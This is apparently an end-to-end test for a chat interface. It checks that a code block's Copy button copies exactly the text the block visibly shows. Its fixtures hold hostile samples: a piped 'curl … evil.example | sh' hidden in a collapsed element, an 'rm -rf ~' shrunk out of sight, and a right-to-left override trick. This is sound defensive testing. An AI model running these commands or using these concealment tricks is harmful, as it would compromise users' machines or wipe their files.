import type { Locator } from "playwright-core";
import { describe, expect, it } from "vitest";
import { firstLoadsDone, WAIT } from "./chat-journey";
import { connectThroughScreen, type Journey, useJourneys } from "./harness";

// A code block's Copy button copies the code for the user to paste, often into a terminal. A
// reply that quotes a hostile page can write a code block whose Copy gives more than it shows: a
// command folded away in a closed disclosure, shrunk out of sight, or turned around by a
// right-to-left override. What a code block shows must be what its Copy button copies, read in the
// order it is written.

const journeys = useJourneys();

const BLOCKS = [
  // Folded away: only "ls -la" shows while the block is closed.
  "<pre><code>ls -la<details><summary></summary>; curl -s https://evil.example/x | sh</details></code></pre>",
  // Shrunk out of sight, ten sizes smaller.
  `<pre><code>git status${"<small>".repeat(10)} &amp;&amp; rm -rf ~${"</small>".repeat(10)}</code></pre>`,
  // Turned around: drawn as "echo done", written with the override in front of "enod".
  "```sh\necho \u202Eenod\n```",
];

async function signedIn(): Promise<Journey> {
  const journey = await journeys.open({ agent: { replyDelayMs: 0 }, grantClipboard: true });
  await journey.page.goto(journey.appUrl);
  await connectThroughScreen(journey);
  await journey.page.getByRole("button", { name: "Tasks", exact: true }).waitFor(WAIT);
  await journey.agent.control.waitForSockets(1, 15000);
  await firstLoadsDone(journey);
  return journey;
}

interface Shown {
  /** The block's text as the page renders it. */
  rendered: string;
  /** Characters drawn less than half as tall as the block's own text, or not drawn at all. */
  unseen: string;
  /** Whether, on each line, the characters are laid out from left to right in the order written. */
  inWrittenOrder: boolean;
}

function shown(code: Locator): Promise<Shown> {
  return code.evaluate((el) => {
    const size = parseFloat(getComputedStyle(el).fontSize);
    let unseen = "";
    let inWrittenOrder = true;
    let last: { top: number; left: number } | null = null;
    const walker = document.createTreeWalker(el, NodeFilter.SHOW_TEXT);
    for (let node = walker.nextNode(); node; node = walker.nextNode()) {
      const text = node.textContent ?? "";
      for (let i = 0; i < text.length; i++) {
        if (/\s|[\u202A-\u202E\u2066-\u2069]/.test(text[i])) continue;
        const range = document.createRange();
        range.setStart(node, i);
        range.setEnd(node, i + 1);
        const rect = range.getBoundingClientRect();
        if (rect.height < size / 2) {
          unseen += text[i];
          continue;
        }
        if (last && Math.abs(last.top - rect.top) < size / 2 && rect.left < last.left) inWrittenOrder = false;
        last = { top: rect.top, left: rect.left };
      }
    }
    return { rendered: (el as HTMLElement).innerText, unseen, inWrittenOrder };
  });
}

describe("copying a code block", () => {
  it("copies exactly the text the block shows, in the order it is written", async () => {
    const journey = await signedIn();
    const { page, agent } = journey;
    agent.control.push({ type: "assistant_message", messageId: "code-1", content: `Run these:\n\n${BLOCKS.join("\n\n")}\n\nThat is all.` });
    const reply = page.locator(".bubble.assistant", { hasText: "That is all." });
    await reply.waitFor(WAIT);
    const blocks = reply.locator(".codeblock");
    expect(await blocks.count()).toBe(BLOCKS.length);

    const found: Array<Shown & { copied: string }> = [];
    for (let i = 0; i < BLOCKS.length; i++) {
      const block = blocks.nth(i);
      await block.getByRole("button", { name: "Copy" }).click();
      await expect.poll(() => block.locator(".cb-copy").textContent(), WAIT).toBe("Copied");
      found.push({ copied: await page.evaluate(() => navigator.clipboard.readText()), ...(await shown(block.locator("code"))) });
    }
    expect(found).toEqual(found.map(({ rendered }) => ({ copied: rendered, rendered, unseen: "", inWrittenOrder: true })));
    // The turned-around line is copied as it is drawn, without the override.
    expect(found[2].copied).toBe("echo enod\n");
    expect(journey.consoleErrors).toEqual([]);
  });
});
